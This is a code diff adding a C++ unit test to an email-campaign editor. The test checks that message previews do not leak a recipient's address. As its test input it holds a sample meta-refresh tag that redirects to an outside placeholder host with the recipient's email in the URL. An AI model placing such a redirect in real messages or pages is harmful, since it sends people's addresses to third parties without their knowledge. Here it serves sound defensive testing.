@@ -3,6 +3,7 @@
 #include "editor/windows/DesignView.h"
 #include "editor/windows/EditorCommands.h"
 #include "editor/windows/MessagePage.h"
+#include "recipients/Recipients.h"
 #include "shared/FileTrees.h"
 #include "shared/Loc.h"
 #include "support/OpenedFiles.h"
@@ -70,6 +71,23 @@ TEST_F(Exchange, CommandsActOnTheViewThatIsShown) {
   EXPECT_EQ(page->Commands().Action("TBXOEPreview")->text(), "Preview in Bird");
   Run("Afficherlesource1");
   EXPECT_THAT(opened.Next(), EndsWith("/preview.txt"));
+}
+
+/// A browser follows it at once, and a mail program may.
+TEST_F(Exchange, PreviewsOfAStrangersMessageNameNobodyToHim) {
+  TOpenedFiles opened;
+  workspace.Recipients.ImportText("Email\r\nann@x.example\r\n");
+  workspace.Campaign.ChangePreferences([](TCampaignPreferences &own) { own.IsMessageGiven = true; });
+  page->ShowTab("tsSource");
+  for (const bool tells : {false, true}) {
+    Content().SetSource("<head>" +
+                        std::string(tells ? "<meta http-equiv='refresh' content='0;url=//a.example/?{Email}'>" : "") +
+                        "</head><p>Hello {Email}</p>");
+    for (const char *preview : {"TBXIEPreview", "TBXOEPreview"}) {
+      Run(preview);
+      EXPECT_EQ(ReadFile(opened.Next()).find("ann@x.example") == std::string::npos, tells) << preview;
+    }
+  }
 }
 
 TEST_F(Exchange, APersonTakesTheMessageOfAnotherCampaign) {
